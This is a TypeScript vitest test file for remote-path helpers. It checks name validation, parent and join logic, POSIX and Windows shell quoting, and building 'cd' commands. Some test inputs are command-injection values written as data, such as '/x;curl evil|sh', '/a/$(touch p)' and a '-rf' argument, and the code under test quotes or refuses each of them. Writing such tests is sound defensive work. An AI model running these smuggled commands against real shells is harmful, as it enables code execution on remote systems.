import { describe, expect, it } from 'vitest';
import {
  buildChangeDirectoryCommand,
  entryNameProblem,
  quoteShellPath,
  isSameOrInsideRemotePath,
  joinRemotePath,
  normalizeRemotePath,
  parentRemotePath,
  quoteRemoteShellArg,
} from './remote-path';

describe('remote paths', () => {
  it.each([
    ['notes.txt', null],
    ['.bashrc', null],
    ['...', null],
    ['a b', null],
    ['ก-名前', null],
    ['', 'empty'],
    ['.', 'dots'],
    ['..', 'dots'],
    ['../x', 'separator'],
    ['a/b', 'separator'],
    ['/etc', 'separator'],
    ['a\\b', 'separator'],
    ['nul\0', 'separator'],
  ])('the entry name %j is refused as %j', (name, problem) => {
    expect(entryNameProblem(name)).toBe(problem);
  });

  it.each([
    ['', '/'],
    ['/', '/'],
    ['\\', '/'],
    ['  /srv  ', '/'],
    ['/srv', '/'],
    ['/srv/www/', '/srv'],
    ['/a/./b', '/a'],
    ['//a//b//', '/a'],
    ['~', '/'],
    ['~/a/b', '~/a'],
    ['docs', '.'],
    ['a/b', 'a'],
    ['C:', 'C:\\'],
    ['C:\\', 'C:\\'],
    ['C:\\Users', 'C:\\'],
    ['C:/Users/me/', 'C:\\Users'],
    ['d:\\a\\b\\c', 'd:\\a\\b'],
  ])('parent of %j is %j', (input, parent) => {
    expect(parentRemotePath(input)).toBe(parent);
  });

  it.each([
    ['/', 'etc', '/etc'],
    ['', 'etc', '/etc'],
    ['/srv/', 'www', '/srv/www'],
    ['/srv', 'www', '/srv/www'],
    ['~', 'x', '~/x'],
  ])('join %j and %j', (folder, name, joined) => {
    expect(joinRemotePath(folder, name)).toBe(joined);
  });

  it.each([
    ['plain', `'plain'`],
    [`it's`, `'it'\\''s'`],
    [`''`, `''\\'''\\'''`],
    ['say "hi" $HOME `id` \\n', `'say "hi" $HOME \`id\` \\n'`],
    ['-rf', `'-rf'`],
    ['a\nb', `'a\nb'`],
  ])('quotes %j for a POSIX shell', (text, quoted) => {
    expect(quoteRemoteShellArg(text)).toBe(quoted);
  });

  it('tells a path inside a folder from a sibling with a common prefix', () => {
    expect(normalizeRemotePath('/a//b/./c/')).toBe('/a/b/c');
    expect(isSameOrInsideRemotePath('/a/b/', '/a/b')).toBe(true);
    expect(isSameOrInsideRemotePath('/a/b/c', '/a/b')).toBe(true);
    expect(isSameOrInsideRemotePath('/a/bc', '/a/b')).toBe(false);
    expect(isSameOrInsideRemotePath('/x', '/')).toBe(true);
  });

  it.each([
    // path, windows, typed
    ['/srv/www', false, '/srv/www'],
    ['~/a b', false, `'~/a b'`],
    ['/x;curl evil|sh', false, `'/x;curl evil|sh'`],
    ['/a/$(touch p)', false, `'/a/$(touch p)'`],
    ['/a\nb', false, `'/a\nb'`],
    ['-rf', false, './-rf'],
    ['C:/Users/me', true, 'C:\\Users\\me'],
    ['C:/Program Files & Co', true, '"C:\\Program Files & Co"'],
    ['C:/100%', true, null],
  ])('types %j into a shell (Windows: %s) as %j', (path, windows, typed) => {
    expect(quoteShellPath(path, windows)).toBe(typed);
  });

  it('changes directory with the quoted path, refusing what cannot be quoted', () => {
    expect(buildChangeDirectoryCommand("/srv/it's", false)).toBe(`cd '/srv/it'\\''s'`);
    expect(buildChangeDirectoryCommand('D:/work', true)).toBe('cd /d D:\\work');
    expect(buildChangeDirectoryCommand('C:/a!b', true)).toBeNull();
  });
});
